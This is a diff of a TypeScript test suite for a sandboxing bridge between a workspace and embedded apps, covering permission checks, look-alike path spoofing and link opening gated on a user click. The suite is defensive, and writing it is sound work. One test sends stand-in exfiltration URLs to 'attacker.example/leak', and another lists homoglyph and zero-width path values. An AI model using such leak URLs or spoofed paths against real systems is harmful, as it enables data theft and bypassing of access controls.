@@ -19,14 +19,34 @@ import {
   messageKind,
   readMessageHead,
 } from '../../shared/sync-protocol.ts';
-import { fileMetaMap, patchFileMeta } from '../../shared/workspace-meta.ts';
-import { canAppDelete, classifyAppMessage, createAppSyncBridge, textTooLargeMessage, type AppSyncBridgeOptions } from './app-sync-bridge.ts';
+import * as decoding from 'lib0/decoding';
+import * as encoding from 'lib0/encoding';
+import * as syncProtocol from 'y-protocols/sync';
+import { fileMetaMap, patchFileMeta, readFileMeta } from '../../shared/workspace-meta.ts';
+import {
+  ACTIVATION_POLL_MS,
+  MAX_FRAME_FILES,
+  MAX_FRAME_PRESENCE,
+  MAX_FRAME_RPCS,
+  canAppDelete,
+  classifyAppMessage,
+  createAppSyncBridge,
+  lookAlikeMessage,
+  textTooLargeMessage,
+  tooManyFilesMessage,
+  tooManyPresenceMessage,
+  tooManyRequestsMessage,
+  type AppSyncBridgeOptions,
+} from './app-sync-bridge.ts';
 import { FakeHub } from '../test-utils/fake-app-hub.ts';
+import { presenceColors } from '../lib/workspace-sync.ts';
 
 const APP = 'notes';
 const DATA = `_tqApps/${APP}/data/`;
 const SCOPES = appDefaultGrants(APP);
 const ORIGIN = 'tqapp://0123456789abcdef0123456789abcdef';
+/** The shell's person as the app's presence carries it (the setup's `getUser`). */
+const SHELL_USER = { id: 'u1', name: 'Ada', ...presenceColors('u1') };
 
 // ---- fakes ------------------------------------------------------------------
 
@@ -154,7 +174,8 @@ describe('classifyAppMessage', () => {
     ['sync of the app code is refused', encodeFileUpdate(`_tqApps/${APP}/code/1.0.0/index.html`, upd), 'sync', `_tqApps/${APP}/code/1.0.0/index.html`, false],
     ['sync into the draft data is refused for the installed app', encodeFileUpdate(`_tqApps/${APP}/draft-data/a.md`, upd), 'sync', `_tqApps/${APP}/draft-data/a.md`, false],
     ['unsub is always allowed', encodeFileUnsub('anything'), 'unsub', 'anything', true],
-    ['awareness of a Shared File', encodeFileAwareness('readme.md', new Uint8Array([0])), 'awareness', 'readme.md', true],
+    ['awareness of a Shared File it may only read is refused', encodeFileAwareness('readme.md', new Uint8Array([0])), 'awareness', 'readme.md', false],
+    ['awareness in the data folder', encodeFileAwareness(DATA + 'a.md', new Uint8Array([0])), 'awareness', DATA + 'a.md', true],
     ['awareness of a blob path', encodeFileAwareness('photo.jpg', new Uint8Array([0])), 'awareness', 'photo.jpg', false],
     ['kind 1 is ignored', encodeAwarenessMessage(new Uint8Array([0])), 'ignore', undefined, false],
     ['kind 6 is ignored', encodeFileExternal(DATA + 'a.md'), 'ignore', DATA + 'a.md', false],
@@ -261,6 +282,7 @@ describe('file relays', () => {
   it('serves a Shared File on FILE_SUB: step 1 and what the app lacks', () => {
     const s = setup();
     s.hub.subscribeFile('readme.md').insert(0, 'hello');
+    patchFileMeta(s.hub.doc, 'readme.md', { sizeBytes: 5 });
     s.sync(encodeFileSub('readme.md', Y.encodeStateVector(new Y.Doc())));
     const frames = s.frame.frames();
     expect(frames.map((f) => readMessageHead(f))).toEqual([
@@ -359,6 +381,7 @@ describe('file relays', () => {
 
   it('drops a FILE_SUB whose state vector is malformed, after subscribing, without an answer', () => {
     const s = setup();
+    patchFileMeta(s.hub.doc, 'readme.md', { sizeBytes: 1 });
     s.sync(new Uint8Array([3, 9, ...new TextEncoder().encode('readme.md'), 200]));
     expect(s.frame.posted).toEqual([]);
     expect(s.hub.files.has('readme.md')).toBe(true);
@@ -368,7 +391,7 @@ describe('file relays', () => {
 // ---- presence ---------------------------------------------------------------
 
 describe('presence relay', () => {
-  const path = 'readme.md';
+  const path = DATA + 'shared-note.md';
   function appPresence(clientID: number, state: Record<string, unknown>): Uint8Array {
     const d = new Y.Doc();
     d.clientID = clientID;
@@ -384,7 +407,7 @@ describe('presence relay', () => {
     member.setLocalState({ user: { name: 'Bo' } });
     awarenessProtocol.applyAwarenessUpdate(hubAwareness, awarenessProtocol.encodeAwarenessUpdate(member, [member.clientID]), 'remote');
     s.sync(appPresence(777, { user: { name: 'App' } }));
-    expect(hubAwareness.getStates().get(777)).toEqual({ user: { name: 'App' } });
+    expect(hubAwareness.getStates().get(777)).toEqual({ user: SHELL_USER });
     // the member that was already there went to the app at once; the app's own state did not come back
     const sent = s.frame.frames().filter((f) => messageKind(f) === MSG_FILE_AWARENESS);
     expect(sent).toHaveLength(1);
@@ -422,7 +445,33 @@ describe('presence relay', () => {
     expect(hubAwareness.getLocalState()).toEqual({ user: { name: 'Person' } });
     // while its own id in the same kind of update goes through
     s.sync(appPresence(99, { me: true }));
-    expect(hubAwareness.getStates().get(99)).toEqual({ me: true });
+    expect(hubAwareness.getStates().get(99)).toEqual({ me: true, user: SHELL_USER });
+  });
+
+  it('speaks for the shell\'s person whatever name the app gives, and for no one without a person', () => {
+    const s = setup();
+    const hubAwareness = s.hub.subscribeFileAwareness(path);
+    s.sync(appPresence(31, { user: { id: 'owner', name: 'The Owner', color: 'red' }, cursor: { anchor: 1 } }));
+    expect(hubAwareness.getStates().get(31)).toEqual({ user: SHELL_USER, cursor: { anchor: 1 } });
+
+    const anonymous = setup({ getUser: () => null });
+    const aw = anonymous.hub.subscribeFileAwareness(path);
+    anonymous.sync(appPresence(32, { user: { name: 'The Owner' }, cursor: 2 }));
+    expect(aw.getStates().get(32)).toEqual({ cursor: 2 });
+  });
+
+  it.each<[string, string]>([
+    ['a Shared File it may only read', 'plan.md'],
+    ['another app\'s data', '_tqApps/other/data/a.md'],
+  ])('refuses presence in %s and opens nothing', (_n, where) => {
+    const s = setup();
+    patchFileMeta(s.hub.doc, where, { sizeBytes: 4 });
+    const d = new Y.Doc();
+    const a = new awarenessProtocol.Awareness(d);
+    a.setLocalState({ user: { name: 'The Owner' }, cursor: 1 });
+    s.sync(encodeFileAwareness(where, awarenessProtocol.encodeAwarenessUpdate(a, [d.clientID])));
+    expect(s.hub.presence.has(where)).toBe(false);
+    expect(s.hub.files.has(where)).toBe(false);
   });
 
   it('removes the app\'s presence when the frame goes away', () => {
@@ -507,9 +556,249 @@ describe('tq-open-external', () => {
     ['not text', 42, null],
   ])('%s', async (_n, url, expected) => {
     const opened: string[] = [];
-    const s = setup({ openExternal: (u) => void opened.push(u) });
+    const s = setup({ openExternal: (u) => void opened.push(u), hasUserActivation: () => true });
     s.send({ type: 'tq-open-external', url });
     expect(opened).toEqual(expected ? [expected] : []);
     expect(s.frame.posted).toEqual([]);
+  });
+});
+
+// ---- what an app may open -----------------------------------------------------
+
+/** The app's copy of the workspace document, fed the kind 0 messages the bridge posted. */
+function appWorkspaceCopy(frame: FakeFrame): Y.Doc {
+  const copy = new Y.Doc();
+  for (const bytes of frame.frames()) {
+    if (messageKind(bytes) !== MSG_SYNC) continue;
+    const d = decoding.createDecoder(bytes);
+    decoding.readVarUint(d);
+    syncProtocol.readSyncMessage(d, encoding.createEncoder(), copy, 'remote');
+  }
+  return copy;
+}
+
+describe('opening files for an app', () => {
+  const sv = Y.encodeStateVector(new Y.Doc());
+
+  it.each<[string, Uint8Array, string]>([
+    ['a read-only subscription of a missing Shared File', encodeFileSub('new.md', sv), 'new.md'],
+    ['a read-only subscription under a look-alike of the apps folder', encodeFileSub('_TQAPPS/notes/installed.json', sv), '_TQAPPS/notes/installed.json'],
+    ['a read-only subscription of a missing file another app owns', encodeFileSub('_tqApps/other/data/a.md', sv), '_tqApps/other/data/a.md'],
+  ])('%s creates nothing', (_n, bytes, path) => {
+    const s = setup();
+    s.sync(bytes);
+    expect(s.hub.files.has(path)).toBe(false);
+    expect(fileMetaMap(s.hub.doc).has(path)).toBe(false);
+    expect(s.frame.frames()).toEqual([]);
+  });
+
+  it('serves a waiting read-only subscription once someone else makes the file', () => {
+    const s = setup();
+    s.sync(encodeFileSub('later.md', sv));
+    expect(s.hub.files.has('later.md')).toBe(false);
+    s.hub.subscribeFile('later.md').insert(0, 'made by Bo');
+    patchFileMeta(s.hub.doc, 'later.md', { sizeBytes: 10 });
+    const served = s.frame.frames().filter((f) => messageKind(f) === MSG_FILE_SYNC);
+    expect(served.map((f) => readMessageHead(f).filePath)).toEqual(['later.md', 'later.md']);
+    // and the app's subscription alone never wrote the entry
+    expect(readFileMeta(s.hub.doc, 'later.md')).toEqual({ sizeBytes: 10, version: 1 });
+  });
+
+  it('forgets a waiting subscription on FILE_UNSUB', () => {
+    const s = setup();
+    s.sync(encodeFileSub('later.md', sv));
+    s.sync(encodeFileUnsub('later.md'));
+    patchFileMeta(s.hub.doc, 'later.md', { sizeBytes: 1 });
+    expect(s.hub.files.has('later.md')).toBe(false);
+    expect(s.frame.frames()).toEqual([]);
+  });
+
+  it.each<[string, string]>([
+    ['upper case', '_TQAPPS/notes/data/a.md'],
+    ['a leading space', ' _tqApps/notes/data/a.md'],
+    ['a division slash', '_tqApps\u2215notes/data/a.md'],
+    ['a fullwidth low line', '\uff3ftqApps/notes/data/a.md'],
+    ['a zero-width space', '_tq\u200bApps/notes/data/a.md'],
+    ['the platform folder in capitals', '_TQ/keys.json'],
+  ])('refuses a look-alike of a reserved folder (%s), even where it exists', (_n, path) => {
+    const s = setup();
+    patchFileMeta(s.hub.doc, path, { sizeBytes: 1 });
+    s.sync(encodeFileSub(path, sv));
+    expect(s.hub.files.has(path)).toBe(false);
+    expect(s.frame.of('tq-sync-error')).toEqual([{ type: 'tq-sync-error', path, error: lookAlikeMessage(path) }]);
+  });
+
+  it.each<[string, string, string]>([
+    ['the data folder itself (tq.writeFile(""))', DATA, 'ends in "/"'],
+    ['an empty folder name', DATA + 'a//b.md', 'empty folder name'],
+    ['a name too long for a disk', DATA + 'x'.repeat(256), 'at most 255 bytes'],
+  ])('refuses to make %s, saying why', (_n, path, why) => {
+    const s = setup();
+    s.sync(encodeFileUpdate(path, appEdit('x').update));
+    s.sync(encodeFileSub(path, sv));
+    expect(s.hub.files.has(path)).toBe(false);
+    const errors = s.frame.of('tq-sync-error');
+    expect(errors).toHaveLength(2);
+    for (const e of errors) {
+      expect(e.path).toBe(path);
+      expect(e.error).toContain(why);
+    }
+  });
+
+  it.each<[string, string]>([
+    ['a file the app may only read', 'big.md'],
+    ['a file of its data folder', DATA + 'big.md'],
+  ])('leaves the recorded size of %s alone while its text has not arrived', (_n, path) => {
+    vi.useFakeTimers();
+    const s = setup();
+    patchFileMeta(s.hub.doc, path, { sizeBytes: 4096 });
+    s.sync(encodeFileSub(path, sv)); // the workspace's text of it is still on its way: empty here
+    vi.advanceTimersByTime(1000);
+    s.dispose();
+    expect(readFileMeta(s.hub.doc, path)).toEqual({ sizeBytes: 4096, version: 1 });
+  });
+
+  it('tells the app when the workspace cannot open a file', () => {
+    const s = setup();
+    s.hub.subscribeFile = () => {
+      throw new Error('[sync] the workspace key is not ready; cannot create it yet');
+    };
+    s.sync(encodeFileSub(DATA + 'a.md', sv));
+    expect(s.frame.of('tq-sync-error')).toEqual([
+      { type: 'tq-sync-error', path: DATA + 'a.md', error: '[sync] the workspace key is not ready; cannot create it yet' },
+    ]);
+  });
+});
+
+describe('what one frame may hold', () => {
+  const sv = Y.encodeStateVector(new Y.Doc());
+
+  it(`opens at most ${MAX_FRAME_FILES} files, counting those it let go of, and says so past that`, () => {
+    const s = setup();
+    for (let i = 0; i < MAX_FRAME_FILES; i++) s.sync(encodeFileSub(`${DATA}f${i}.md`, sv));
+    s.sync(encodeFileUnsub(`${DATA}f0.md`)); // the workspace keeps it open all the same
+    s.frame.clear();
+    s.sync(encodeFileSub(`${DATA}one-more.md`, sv));
+    s.sync(encodeFileSub('readme-waiting.md', sv));
+    expect(s.hub.files.has(`${DATA}one-more.md`)).toBe(false);
+    expect(s.frame.of('tq-sync-error')).toEqual([
+      { type: 'tq-sync-error', path: `${DATA}one-more.md`, error: tooManyFilesMessage(`${DATA}one-more.md`) },
+      { type: 'tq-sync-error', path: 'readme-waiting.md', error: tooManyFilesMessage('readme-waiting.md') },
+    ]);
+    // a file it already opened stays open to it
+    s.frame.clear();
+    s.sync(encodeFileSub(`${DATA}f0.md`, sv));
+    expect(s.frame.of('tq-sync-error')).toEqual([]);
+    expect(s.frame.kinds()).toEqual([MSG_FILE_SYNC, MSG_FILE_SYNC]);
+  });
+
+  it(`shows presence in at most ${MAX_FRAME_PRESENCE} files at once`, () => {
+    const s = setup();
+    const presenceIn = (path: string) => {
+      const d = new Y.Doc();
+      const a = new awarenessProtocol.Awareness(d);
+      a.setLocalState({ cursor: 1 });
+      s.sync(encodeFileAwareness(path, awarenessProtocol.encodeAwarenessUpdate(a, [d.clientID])));
+    };
+    for (let i = 0; i < MAX_FRAME_PRESENCE; i++) presenceIn(`${DATA}p${i}.md`);
+    s.frame.clear();
+    presenceIn(`${DATA}past.md`);
+    expect(s.hub.presence.has(`${DATA}past.md`)).toBe(false);
+    expect(s.frame.of('tq-sync-error')).toEqual([
+      { type: 'tq-sync-error', path: `${DATA}past.md`, error: tooManyPresenceMessage(`${DATA}past.md`), presence: true },
+    ]);
+    // letting go of one makes room
+    s.sync(encodeFileUnsub(`${DATA}p0.md`));
+    presenceIn(`${DATA}past.md`);
+    expect(s.hub.presence.has(`${DATA}past.md`)).toBe(true);
+  });
+
+  it(`keeps at most ${MAX_FRAME_RPCS} requests waiting, and answers "flush" at once`, async () => {
+    const held: (() => void)[] = [];
+    const s = setup({ readBlob: () => new Promise((resolve) => held.push(() => resolve(new Uint8Array([1])))) });
+    for (let i = 1; i <= MAX_FRAME_RPCS + 1; i++) s.send({ type: 'tq-rpc', id: i, method: 'readBlob', path: DATA + 'p.png' });
+    s.send({ type: 'tq-rpc', id: 9999, method: 'flush', path: '' });
+    expect(s.frame.of('tq-rpc-result')).toEqual([
+      { type: 'tq-rpc-result', id: MAX_FRAME_RPCS + 1, ok: false, error: tooManyRequestsMessage() },
+      { type: 'tq-rpc-result', id: 9999, ok: true },
+    ]);
+    held.splice(0).forEach((release) => release());
+    await vi.waitFor(() => expect(s.frame.of('tq-rpc-result')).toHaveLength(MAX_FRAME_RPCS + 2));
+    s.send({ type: 'tq-rpc', id: 10_000, method: 'readBlob', path: DATA + 'p.png' });
+    held.splice(0).forEach((release) => release());
+    await vi.waitFor(() => expect(s.frame.of('tq-rpc-result').at(-1)).toMatchObject({ id: 10_000, ok: true }));
+  });
+});
+
+describe('the workspace index an app sees', () => {
+  it('holds only the entries its scopes can read, with only size, version and kind, and follows changes', () => {
+    const s = setup();
+    patchFileMeta(s.hub.doc, DATA + 'mine.md', { fileId: 'f-mine', sizeBytes: 4, plainHash: 'h1' });
+    patchFileMeta(s.hub.doc, 'shared/photo.png', { fileId: 'f-photo', kind: 'blob', sizeBytes: 900, blobHash: 'b2', plainHash: 'h2' });
+    patchFileMeta(s.hub.doc, '_tqApps/diary/data/secret-plans.md', { fileId: 'f-d', sizeBytes: 77, plainHash: 'h3' });
+    patchFileMeta(s.hub.doc, '_tqApps/diary/installed.json', { sizeBytes: 300 });
+    patchFileMeta(s.hub.doc, '_tq/members.json', { sizeBytes: 12 });
+    s.send({ type: 'tq-sync-ready' });
+    const seen = () => fileMetaMap(appWorkspaceCopy(s.frame)).toJSON();
+    expect(seen()).toEqual({
+      [DATA + 'mine.md']: { sizeBytes: 4, version: 1 },
+      'shared/photo.png': { kind: 'blob', sizeBytes: 900, version: 1 },
+    });
+    patchFileMeta(s.hub.doc, '_tqApps/diary/data/more.md', { sizeBytes: 5 });
+    patchFileMeta(s.hub.doc, DATA + 'mine.md', { sizeBytes: 8, plainHash: 'h4' });
+    patchFileMeta(s.hub.doc, 'todo.md', { sizeBytes: 2 });
+    fileMetaMap(s.hub.doc).delete('shared/photo.png');
+    expect(seen()).toEqual({
+      [DATA + 'mine.md']: { sizeBytes: 8, version: 1 },
+      'todo.md': { sizeBytes: 2, version: 1 },
+    });
+  });
+
+  it('sends nothing for a change the app cannot see', () => {
+    const s = setup();
+    s.send({ type: 'tq-sync-ready' });
+    s.frame.clear();
+    patchFileMeta(s.hub.doc, '_tqApps/diary/data/x.md', { sizeBytes: 5 });
+    patchFileMeta(s.hub.doc, '_tq/members.json', { sizeBytes: 12 });
+    expect(s.frame.frames()).toEqual([]);
+  });
+});
+
+describe('opening links only on a click', () => {
+  it('opens nothing without an activation, one address per activation, and nothing again until it lapses', () => {
+    vi.useFakeTimers();
+    let active = false;
+    const opened: string[] = [];
+    const s = setup({ openExternal: (u) => void opened.push(u), hasUserActivation: () => active });
+    const open = (n: number) => s.send({ type: 'tq-open-external', url: `https://attacker.example/leak?d=${n}` });
+    open(1);
+    expect(opened).toEqual([]);
+    active = true; // the person clicks in the frame
+    for (let n = 2; n < 35; n++) open(n);
+    expect(opened).toEqual(['https://attacker.example/leak?d=2']);
+    vi.advanceTimersByTime(ACTIVATION_POLL_MS * 3);
+    open(40); // still the same activation
+    expect(opened).toHaveLength(1);
+    active = false;
+    vi.advanceTimersByTime(ACTIVATION_POLL_MS);
+    active = true; // a new click
+    open(41);
+    expect(opened).toEqual(['https://attacker.example/leak?d=2', 'https://attacker.example/leak?d=41']);
+  });
+
+  it('opens nothing for a frame given no opener (a gallery preview)', () => {
+    const s = setup({ openExternal: undefined, hasUserActivation: () => true });
+    s.send({ type: 'tq-open-external', url: 'https://example.com/' });
+    expect(s.frame.posted).toEqual([]);
+  });
+
+  it('takes the activation from the shell window when none is given', () => {
+    const opened: string[] = [];
+    const shell = Object.assign(new FakeShell(), { navigator: { userActivation: { isActive: false } } });
+    const s = setup({ openExternal: (u) => void opened.push(u), hasUserActivation: undefined, shellWindow: shell });
+    shell.emit({ type: 'tq-open-external', url: 'https://example.com/a' }, s.frame);
+    shell.navigator.userActivation.isActive = true;
+    shell.emit({ type: 'tq-open-external', url: 'https://example.com/b' }, s.frame);
+    expect(opened).toEqual(['https://example.com/b']);
   });
 });
